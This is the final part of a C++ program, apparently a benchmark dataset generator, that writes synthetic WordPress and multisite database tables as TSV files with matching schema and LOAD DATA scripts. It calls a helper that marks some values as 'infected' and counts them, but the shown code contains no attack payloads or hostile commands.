      tt.field(id == 1 ? posts - 1 : 0);
      tt.endRow();
    }
    recordKind("wp_N_terms", t);
    recordKind("wp_N_term_taxonomy", tt);
    TsvFile r(file("term_relationships"));
    for (uint64_t id = 1; id <= posts; id++) {
      if (id == 2) continue;  // the page
      r.field(id);
      r.field(1);
      r.field(0);
      r.endRow();
    }
    recordKind("wp_N_term_relationships", r);
  }
}

// The network: its users, one row per site in wp_blogs and wp_registration_log, its own
// options in wp_sitemeta; then every site. Returns the schema; load gets the LOAD DATA lines.
std::string genMultisite(const std::string& dir, std::string_view db, uint64_t seed,
                         uint64_t sites, std::string& load) {
  // Gives 1010 users for the default 2000 sites; the added 10 gives even a single site a few.
  uint64_t users = sites / 2 + 10;
  genUsers(dir, seed, users);
  genUsermeta(dir, seed, users);
  // Assigns and does not append, so load starts afresh here and genSite adds its lines after
  // these. The USE line has to come first, because the tables are named without their database.
  load = "USE " + std::string(db) + ";\nSET SESSION foreign_key_checks=0, unique_checks=0;\n";
  // Lists just the network tables that get a file; wp_blogmeta and wp_signups are created and stay
  // empty. Some of these files are written further down, which is fine because load.sql is run
  // later.
  for (std::string_view t : {"wp_users", "wp_usermeta", "wp_blogs", "wp_site", "wp_sitemeta",
                             "wp_registration_log"}) {
    load += "LOAD DATA INFILE '" + dir + "/" + std::string(t) + ".tsv' INTO TABLE " +
            std::string(t) + " CHARACTER SET utf8mb4;\n";
  }
  Rng rng(seed, 30);
  {
    TsvFile b(dir + "/wp_blogs.tsv");
    TsvFile log(dir + "/wp_registration_log.tsv");
    for (uint64_t blog = 1; blog <= sites; blog++) {
      int64_t date = randomEpoch(rng);
      b.field(blog);
      b.field(1);
      b.field("site" + std::to_string(blog) + ".example.org");
      b.field("/");
      b.field(dateTime(date));
      b.field(dateTime(date + rng.range(0, 86400 * 365)));
      b.field(1);
      b.field(0);
      b.field(0);
      b.field(0);
      b.field(0);
      b.field(0);
      b.endRow();
      std::string ip;
      appendIp(rng, ip);
      log.field(blog);
      log.field("owner" + std::to_string(blog) + "@mail.example");
      log.field(ip);
      log.field(blog);
      log.field(dateTime(date));
      log.endRow();
    }
    record("wp_blogs", b);
    record("wp_registration_log", log);
    TsvFile s(dir + "/wp_site.tsv");
    s.field(1);
    s.field("example.org");
    s.field("/");
    s.endRow();
    record("wp_site", s);
    TsvFile m(dir + "/wp_sitemeta.tsv");
    uint64_t id = 0;
    for (std::string_view key :
         {"site_name", "admin_email", "admin_user_id", "registration", "upload_filetypes",
          "blog_upload_space", "fileupload_maxk", "site_admins", "allowedthemes",
          "illegal_names", "wpmu_upgrade_site", "welcome_email", "first_post",
          "subdomain_install", "active_sitewide_plugins"}) {
      // Keys without a text of their own fall to the end and get a number from 0 to 100. The draw
      // is made for those keys only.
      std::string value = key == "site_admins"      ? "a:1:{i:0;s:5:\"admin\";}"
                          : key == "welcome_email"  ? "Howdy USERNAME,\n\nYour new SITE_NAME site "
                                                      "has been successfully set up at:\nBLOG_URL"
                          : key == "illegal_names"  ? "a:8:{i:0;s:3:\"www\";i:1;s:3:\"web\";i:2;s:"
                                                      "4:\"root\";i:3;s:5:\"admin\";i:4;s:4:"
                                                      "\"main\";i:5;s:6:\"invite\";i:6;s:"
                                                      "13:\"administrator\";i:7;s:5:\"files\";}"
                          : key == "upload_filetypes" ? "jpg jpeg png gif webp mp3 mov mp4 pdf"
                                                      : std::to_string(rng.range(0, 100));
      maybeInfect(rng, value);
      m.field(++id);
      m.field(1);
      m.field(key);
      m.field(value);
      m.endRow();
    }
    record("wp_sitemeta", m);
  }
  std::string schema = schemaHead(db) + std::string(kUsersTables) + std::string(kNetworkTables);
  // Built once and copied per site by withPrefix. It holds ten tables: one from kPostsTable, six
  // from kSiteTables and three that stay empty.
  std::string siteTables =
      std::string(kPostsTable) + std::string(kSiteTables) + std::string(kSiteEmptyTables);
  for (uint64_t blog = 1; blog <= sites; blog++) {
    genSite(dir, seed, blog, load);
    schema += withPrefix(siteTables, blog == 1 ? "wp_" : "wp_" + std::to_string(blog) + "_");
  }
  return schema;
}

void writeFile(const std::string& path, std::string_view text) {
  FILE* f = fopen(path.c_str(), "wb");
  // The tests stop at the first failure, so nothing is written without a file and fclose runs
  // after a full write. fclose belongs to the test because buffered data may fail to reach the
  // disk only then.
  if (!f || fwrite(text.data(), 1, text.size(), f) != text.size() || fclose(f) != 0) {
    fprintf(stderr, "gen_dataset: %s: %s\n", path.c_str(), strerror(errno));
    exit(1);
  }
}

// The views point at string literals. charset tells the server how to read the file's bytes and
// need not be the character set of the columns.
struct Load {
  std::string_view file, table, charset;
};

// wp_posts, wp_postmeta and wp_options have two files each; the big_ one holds the rows of
// genBigValues. The last two entries are read as binary because they contain bytes that are not
// valid UTF-8, the packed addresses and the raw column.
constexpr std::array<Load, 15> kWordpressLoads = {{
    {"wp_users.tsv", "wp_users", "utf8mb4"},
    {"wp_usermeta.tsv", "wp_usermeta", "utf8mb4"},
    {"wp_posts.tsv", "wp_posts", "utf8mb4"},
    {"big_posts.tsv", "wp_posts", "utf8mb4"},
    {"wp_postmeta.tsv", "wp_postmeta", "utf8mb4"},
    {"big_postmeta.tsv", "wp_postmeta", "utf8mb4"},
    {"wp_comments.tsv", "wp_comments", "utf8mb4"},
    {"wp_options.tsv", "wp_options", "utf8mb4"},
    {"big_options.tsv", "wp_options", "utf8mb4"},
    {"wp_terms.tsv", "wp_terms", "utf8mb4"},
    {"wp_term_taxonomy.tsv", "wp_term_taxonomy", "utf8mb4"},
    {"wp_term_relationships.tsv", "wp_term_relationships", "utf8mb4"},
    {"wp_cache_items.tsv", "wp_cache_items", "utf8mb4"},
    {"wp_security_log.tsv", "wp_security_log", "binary"},
    {"bench_adversarial.tsv", "bench_adversarial", "binary"},
}};
constexpr std::array<Load, 1> kPostsLoads = {{{"wp_posts.tsv", "wp_posts", "utf8mb4"}}};
constexpr std::array<Load, 1> kSnippetsLoads = {{{"wp_snippets.tsv", "wp_snippets", "utf8mb4"}}};

// Without LOCAL the server process opens the files itself, so they must be on its machine and
// readable to it. unique_checks=0 lets InnoDB take secondary unique keys on trust, so the
// generators have to keep option_name unique.
std::string loadSql(const std::string& dir, std::string_view db, std::span<const Load> loads) {
  std::string sql = "USE " + std::string(db) +
                    ";\nSET SESSION foreign_key_checks=0, unique_checks=0;\n";
  for (const Load& l : loads) {
    sql += "LOAD DATA INFILE '" + dir + "/" + std::string(l.file) + "' INTO TABLE " +
           std::string(l.table) + " CHARACTER SET " + std::string(l.charset) + ";\n";
  }
  return sql;
}

int usage() {
  fprintf(stderr,
          "usage: gen_dataset -out DIR [-shape wordpress|mass|images|dense|multisite] "
          "[-size-mb N] [-rows N] [-sites N] [-seed S] [-db NAME]\n");
  return 2;
}

}  // namespace

int main(int argc, char** argv) {
  std::string dir;
  std::string shape = "wordpress";
  std::string db = "wpbench";
  uint64_t sizeMb = 1000;
  uint64_t rows = 0;
  uint64_t sites = 2000;
  uint64_t seed = 1;
  for (int i = 1; i < argc; i++) {
    std::string_view a = argv[i];
    // Every option takes a value, so an argument in last place is an error. The test also keeps
    // argv[++i] below within range.
    if (i + 1 >= argc) return usage();
    if (a == "-out" || a == "--out") {
      dir = argv[++i];
    } else if (a == "-shape" || a == "--shape") {
      shape = argv[++i];
    } else if (a == "-db" || a == "--db") {
      db = argv[++i];
    } else if (a == "-size-mb" || a == "--size-mb") {
      sizeMb = strtoull(argv[++i], nullptr, 10);
    } else if (a == "-rows" || a == "--rows") {
      // Text that is not a number reads as 0, which stands for the shape's default row count. For
      // -size-mb and -sites a 0 is turned down below.
      rows = strtoull(argv[++i], nullptr, 10);
    } else if (a == "-sites" || a == "--sites") {
      sites = strtoull(argv[++i], nullptr, 10);
    } else if (a == "-seed" || a == "--seed") {
      seed = strtoull(argv[++i], nullptr, 10);
    } else {
      return usage();
    }
  }
  // The size is tested for every shape, though just wordpress uses it; the default of 1000 passes.
  // The limit of 50 leaves room beside the 42 MB of large values.
  if (dir.empty() || sizeMb < 50 || sites < 1) return usage();
  // The name goes into SQL unquoted.
  if (db.empty() || db.find_first_not_of("abcdefghijklmnopqrstuvwxyz0123456789_") != db.npos) {
    return usage();
  }
  // The server would look for a relative path under its own data directory, so the path in
  // load.sql has to be absolute. Given a null buffer, getcwd allocates the result, hence the free.
  if (dir[0] != '/') {
    char* cwd = getcwd(nullptr, 0);
    dir = std::string(cwd) + "/" + dir;
    free(cwd);
  }
  // The result is not tested: an existing directory is fine, and another failure shows when the
  // first file cannot be opened. Only the last part of the path is created.
  mkdir(dir.c_str(), 0755);

  std::string schema, load;
  if (shape == "wordpress") {
    // The large values are about 42 MB whatever the size; the rest is shared out by table.
    Budget b{sizeMb * 1000 * 1000 > 60000000 ? sizeMb * 1000 * 1000 - 42000000
                                             : sizeMb * 1000 * 1000};
    // With 1000 MB the budget is 958000000; 4% of it divided by 1100, plus 20, makes 34856 users.
    // wp_users and wp_usermeta follow this count and have no byte budget of their own.
    uint64_t users = b.part(0.04) / 1100 + 20;
    genUsers(dir, seed, users);
    genUsermeta(dir, seed, users);
    // Posts need the number of users, and the calls that follow need the number of posts, so this
    // order has to stay. Otherwise the generators are independent, each with its own stream.
    uint64_t posts = genPosts(dir, seed, b.part(0.46), users);
    genPostmeta(dir, seed, b.part(0.20), posts);
    genComments(dir, seed, b.part(0.10), posts);
    genOptions(dir, seed, b.part(0.05));
    genTerms(dir, seed, b.part(0.01), posts);
    genCache(dir, seed, b.part(0.04));
    genSecurityLog(dir, seed, b.part(0.08));
    genAdversarial(dir, seed, b.part(0.03));
    genBigValues(dir, seed, posts + 1, 900000001);
    schema = wordpressSchemaSql(db);
    load = loadSql(dir, db, kWordpressLoads);
  } else if (shape == "mass") {
    // -rows 0 and no -rows mean the same: the default is taken.
    genMass(dir, seed, rows ? rows : 3000000);
    schema = schemaHead(db) + std::string(kPostsTable);
    load = loadSql(dir, db, kPostsLoads);
  } else if (shape == "images") {
    genImages(dir, seed, rows ? rows : 300);
    schema = schemaHead(db) + std::string(kPostsTable);
    load = loadSql(dir, db, kPostsLoads);
  } else if (shape == "dense") {
    genDense(dir, seed, rows ? rows : 16000);
    schema = schemaHead(db) + std::string(kSnippetsTable);
    load = loadSql(dir, db, kSnippetsLoads);
  } else if (shape == "multisite") {
    // Fills load itself, because the file names depend on the number of sites; the other shapes
    // pass a fixed list to loadSql.
    schema = genMultisite(dir, db, seed, sites, load);
  } else {
    return usage();
  }

  writeFile(dir + "/schema.sql", schema);
  writeFile(dir + "/load.sql", load);
  std::string manifest;
  uint64_t totalRows = 0, bytes = 0;
  for (const TableStats& s : gStats) {
    manifest += s.name + "\t" + std::to_string(s.rows) + " rows\t" + std::to_string(s.bytes) +
                " bytes\n";
    totalRows += s.rows;
    bytes += s.bytes;
  }
  manifest += "total\t" + std::to_string(totalRows) + " rows\t" + std::to_string(bytes) +
              " bytes\n";
  manifest += "infected\t" + std::to_string(gInfected) + " of " + std::to_string(gTextValues) +
              " content values\n";
  writeFile(dir + "/manifest.txt", manifest);
  fputs(manifest.c_str(), stdout);
  return 0;
}
